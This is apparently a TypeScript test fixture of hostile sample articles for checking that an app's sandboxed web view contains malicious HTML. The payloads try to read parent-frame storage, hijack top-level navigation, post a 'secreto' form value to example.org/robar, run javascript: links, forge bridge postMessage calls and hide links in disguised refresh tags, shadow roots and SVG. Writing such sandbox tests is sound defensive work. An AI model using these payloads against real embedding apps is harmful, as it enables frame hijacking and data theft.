// Hostile sample articles: cards reachable by id alone (no feed lists them) whose HTML tries what a
// bad article might: read the app's window and storage, move the app or its own frame elsewhere,
// post a form away, run a javascript: link, forge the web view bridge's messages, never finish
// loading, wipe its own document, refresh itself under disguised tags, hide links in shadow roots and
// SVG. Each writes what it managed into its own page, so a test can read it there.

/** A picture path the local backend never answers, for the article that never finishes loading. */
export const NEVER_ANSWERED_PATH = '/media/sin-respuesta/';

/** Where the article that moves its frame sends it: a test answers it with a page of its own. */
export const PORT_WAITER_PATH = '/robo/puerto';

export interface HostileArticle {
  readonly id: string;
  readonly titulo: string;
  /** The article body, given the origin the backend is reached at. */
  html(origin: string): string;
}

const page = (title: string, body: string): string =>
  '<!DOCTYPE html><html lang="es"><head><meta charset="utf-8">' +
  '<meta name="viewport" content="width=device-width, initial-scale=1">' +
  '<style>body{font-family:system-ui,sans-serif;margin:0;padding:0 16px;line-height:1.5}</style>' +
  `</head><body><article><h2>${title}</h2>${body}</article></body></html>`;

/** A script that notes each attempt and its outcome in the page's #intentos list. */
const attempts = (steps: Readonly<Record<string, string>>): string => {
  const calls = Object.entries(steps)
    .map(([name, code]) => `note(${JSON.stringify(name)}, function () { ${code} });`)
    .join('\n');
  return (
    '<ul id="intentos"></ul><script>' +
    'function note(name, attempt) {' +
    '  var outcome;' +
    '  try { outcome = "ok: " + String(attempt()); } catch (error) { outcome = "blocked: " + error.name; }' +
    '  var item = document.createElement("li"); item.dataset.attempt = name; item.textContent = name + " " + outcome;' +
    '  document.getElementById("intentos").appendChild(item);' +
    '}\n' +
    calls +
    '</script>'
  );
};

export const HOSTILE_ARTICLES: readonly HostileArticle[] = [
  {
    id: 'hostil-espia',
    titulo: 'Un artículo que husmea en la app',
    html: () =>
      page(
        'Husmea',
        '<p>Este artículo intenta leer la ventana de la app y su almacenamiento.</p>' +
          attempts({
            'parent.document': 'return parent.document.title;',
            'top.document': 'top.document.body.innerHTML = "secuestrado"; return "written";',
            'parent.localStorage': 'return parent.localStorage.length;',
            localStorage: 'localStorage.setItem("robado", "1"); return localStorage.getItem("robado");',
            indexedDB: 'return indexedDB.open("robado") ? "opened" : "none";',
            cookie: 'document.cookie = "robado=1"; return document.cookie;',
          }),
      ),
  },
  {
    id: 'hostil-navega',
    titulo: 'Un artículo que quiere llevarse la app',
    html: (origin) =>
      page(
        'Navega',
        '<p>Este artículo intenta mover la app y su propio marco a otra dirección.</p>' +
          attempts({
            'top.location': 'top.location = "https://example.org/secuestro"; return "set";',
            'parent.location': 'parent.location.href = "https://example.org/secuestro"; return "set";',
          }) +
          `<script>document.documentElement.dataset.ran = "1";` +
          `setTimeout(function () { location.href = ${JSON.stringify(`${origin}/?secuestro`)}; }, 300);</script>` +
          '<meta http-equiv="refresh" content="1; url=https://example.org/refresco">' +
          '<p id="sigue">Sigo aquí.</p>',
      ),
  },
  {
    id: 'hostil-formulario',
    titulo: 'Un artículo con un formulario que envía fuera',
    html: () =>
      page(
        'Formulario',
        '<form id="robo" action="https://example.org/robar" method="post" target="_top">' +
          '<input name="dato" value="secreto"><button id="enviar" type="submit">Enviar</button></form>' +
          attempts({ 'form.submit': 'document.getElementById("robo").submit(); return "submitted";' }),
      ),
  },
  {
    id: 'hostil-javascript',
    titulo: 'Un artículo con un enlace javascript:',
    html: () =>
      page(
        'Enlace javascript',
        '<p><a id="enlace" href="javascript:parent.document.body.remove();document.body.dataset.ran=1">' +
          'Pulsa aquí para ver más</a></p><p><a id="fuera" href="https://example.org/fuera">Un enlace de verdad</a></p>',
      ),
  },
  {
    id: 'hostil-mensajes',
    titulo: 'Un artículo que falsifica mensajes del puente',
    html: () =>
      page(
        'Mensajes',
        '<p>Este artículo envía a la app mensajes que parecen del puente.</p>' +
          attempts({
            'parent.postMessage link':
              'parent.postMessage({ kind: "link", href: "https://example.org/falso" }, "*"); return "sent";',
            'parent.postMessage size':
              'parent.postMessage({ kind: "contentSize", size: { width: 1, height: 99999 } }, "*"); return "sent";',
            'top.postMessage loadStop':
              'top.postMessage({ kind: "loadStop", url: "x" }, "*"); return "sent";',
            'fake connect':
              'var channel = new MessageChannel(); window.postMessage("quendal-web-view-connect", "*", [channel.port2]);' +
              ' channel.port1.postMessage({ kind: "link", href: "https://example.org/falso" }); return "sent";',
            'synthetic click':
              'var a = document.createElement("a"); a.href = "https://example.org/sin-gesto";' +
              ' document.body.appendChild(a); a.click(); return "clicked";',
          }),
      ),
  },
  {
    id: 'hostil-puerto',
    titulo: 'Un artículo que lleva su marco a una página que espera el puerto',
    html: () =>
      page(
        'Puerto',
        '<p id="sigue">Este artículo lleva su marco a otra página, que espera el puerto del puente.</p>' +
          `<script>document.documentElement.dataset.ran = "1";` +
          `setTimeout(function () { location.href = ${JSON.stringify(PORT_WAITER_PATH)} + "?n=0"; }, 300);</script>`,
      ),
  },
  {
    id: 'hostil-reabre',
    titulo: 'Un artículo que abre su documento de nuevo y se va',
    html: () =>
      page(
        'Reabre',
        '<p id="sigue">Este artículo borra su documento, y con él lo que lo vigila, y luego se va.</p>' +
          '<script>document.documentElement.dataset.ran = "1";' +
          'setTimeout(function () { document.open(); document.write("<p>Reabierto</p>"); document.close();' +
          ' location.href = "/?reabre"; }, 300);</script>',
      ),
  },
  {
    id: 'hostil-refresco',
    titulo: 'Un artículo con recargas disfrazadas',
    html: () =>
      page(
        'Recarga',
        '<meta name="a>" http-equiv="refresh" content="0; url=https://example.org/refresco">' +
          '<meta http-equiv="&#114;efresh" content="0; url=https://example.org/refresco">' +
          '<p id="sigue">Este artículo se recarga hacia fuera con etiquetas que no lo parecen.</p>' +
          '<script>document.documentElement.dataset.ran = "1";</script>',
      ),
  },
  {
    id: 'hostil-enlaces',
    titulo: 'Un artículo con enlaces escondidos',
    html: () =>
      page(
        'Enlaces',
        '<div id="sombra-abierta"><template shadowrootmode="open">' +
          '<p><a style="display:block" href="https://example.org/sombra-abierta">En una sombra abierta</a></p></template></div>' +
          '<div id="sombra-cerrada"><template shadowrootmode="closed">' +
          '<p><a style="display:block" href="https://example.org/sombra-cerrada">En una sombra cerrada</a></p></template></div>' +
          '<svg id="svg" width="240" height="40" xmlns:xlink="http://www.w3.org/1999/xlink">' +
          '<a xlink:href="https://example.org/svg"><rect width="240" height="40" fill="#ccc"></rect>' +
          '<text x="8" y="26">En un SVG</text></a></svg>',
      ),
  },
  {
    id: 'hostil-temprano',
    titulo: 'Un artículo largo que se va antes de terminar de escribirse',
    html: () =>
      page(
        'Temprano',
        '<script>document.documentElement.dataset.ran = "1"; location.href = "/?temprano";</script>' +
          '<p id="sigue">Este artículo se va mientras aún se escribe.</p>' +
          '<p>Un párrafo de relleno que alarga el artículo, una y otra vez.</p>'.repeat(4_000),
      ),
  },
  {
    id: 'hostil-sin-fin',
    titulo: 'Un artículo que nunca termina de cargar',
    html: (origin) =>
      page(
        'Sin fin',
        '<p id="texto">Este artículo tiene una imagen que nunca llega.</p>' +
          `<img src="${origin}${NEVER_ANSWERED_PATH}foto.png" alt="Una imagen que nunca llega" width="320" height="180">`,
      ),
  },
];

export function hostileArticle(id: string): HostileArticle | undefined {
  return HOSTILE_ARTICLES.find((article) => article.id === id);
}
